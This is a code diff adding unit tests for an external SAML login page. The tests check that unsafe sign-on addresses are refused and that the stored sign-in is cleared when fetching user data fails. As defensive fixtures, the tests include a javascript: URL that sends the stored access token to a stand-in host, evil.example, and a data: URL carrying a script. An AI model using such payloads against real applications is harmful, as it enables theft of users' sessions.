@@ -44,6 +44,7 @@ function setup(organization: string | null = 'acme') {
     loginExternal: vi.fn((_id: string, _kickOut: boolean): Observable<TokenReply> => of({} as TokenReply)),
     setLoginInfo: vi.fn(async () => undefined),
     getUserInfo: vi.fn((): Observable<UserData> => of({} as UserData)),
+    clearLocalSignIn: vi.fn(),
   };
   TestBed.configureTestingModule({
     providers: [
@@ -99,6 +100,29 @@ describe('ExternalLoginPage', () => {
       const window = await openBrowser(w);
       expect(w.auth.getSignOnUrl).toHaveBeenCalledWith('Acme / West');
       expect(window.url).toBe(IDP);
+      // Only the server's own pages may report where the window is.
+      expect(window.options?.messageOrigin).toBe('http://localhost:55571');
+    });
+
+    it.each([
+      'javascript:fetch("https://evil.example/?t="+localStorage["access-token"])',
+      'data:text/html,<script>alert(1)</script>',
+      'http://idp.example/sso',
+      '/saml-idp/sign-in',
+      null,
+    ])('an answer %j that is no safe web address ends the flow unopened', async (answer) => {
+      const w = setup();
+      w.auth.getSignOnUrl.mockReturnValue(of(answer as string));
+      await openBrowser(w);
+      expect(w.browser.windows).toEqual([]);
+      expect(w.toast.error).toHaveBeenCalledWith(UNKNOWN_ERROR_TEXT);
+    });
+
+    it('opens a plain http address on this device (the stand-in server)', async () => {
+      const w = setup();
+      w.auth.getSignOnUrl.mockReturnValue(of('http://localhost:55571/saml-idp/sign-in?org=acme'));
+      const window = await openBrowser(w);
+      expect(window.url).toBe('http://localhost:55571/saml-idp/sign-in?org=acme');
     });
 
     it.each([null, '', '   '])('with no organization (%j) nothing is requested', async (organization) => {
@@ -229,13 +253,24 @@ describe('ExternalLoginPage', () => {
       expect(w.auth.setLoginInfo).not.toHaveBeenCalled();
     });
 
-    it('failing user data keeps the stored tokens and publishes nothing', async () => {
+    it.each([
+      ['a server failure', new HttpErrorResponse({ status: 500 })],
+      ['no answer', new HttpErrorResponse({ status: 0, statusText: 'Unknown Error' })],
+    ])('user data failing with %s clears the stored sign-in and publishes nothing', async (_case, failure) => {
       const w = setup();
-      w.auth.getUserInfo.mockReturnValue(throwError(() => new HttpErrorResponse({ status: 500 })));
+      w.auth.getUserInfo.mockReturnValue(throwError(() => failure));
       await w.page.doLoginExternal('id-1', false);
       expect(w.auth.setLoginInfo).toHaveBeenCalled();
+      expect(w.auth.clearLocalSignIn).toHaveBeenCalledTimes(1);
       expect(w.logins).toEqual([]);
       expect(w.toast.error).toHaveBeenCalledWith(SAML_FAILED_TEXT);
+    });
+
+    it('a refused grant has nothing stored to clear', async () => {
+      const w = setup();
+      w.auth.loginExternal.mockReturnValue(refusal({ error_description: 'Expired.' }));
+      await w.page.doLoginExternal('id-1', false);
+      expect(w.auth.clearLocalSignIn).not.toHaveBeenCalled();
     });
   });
 });
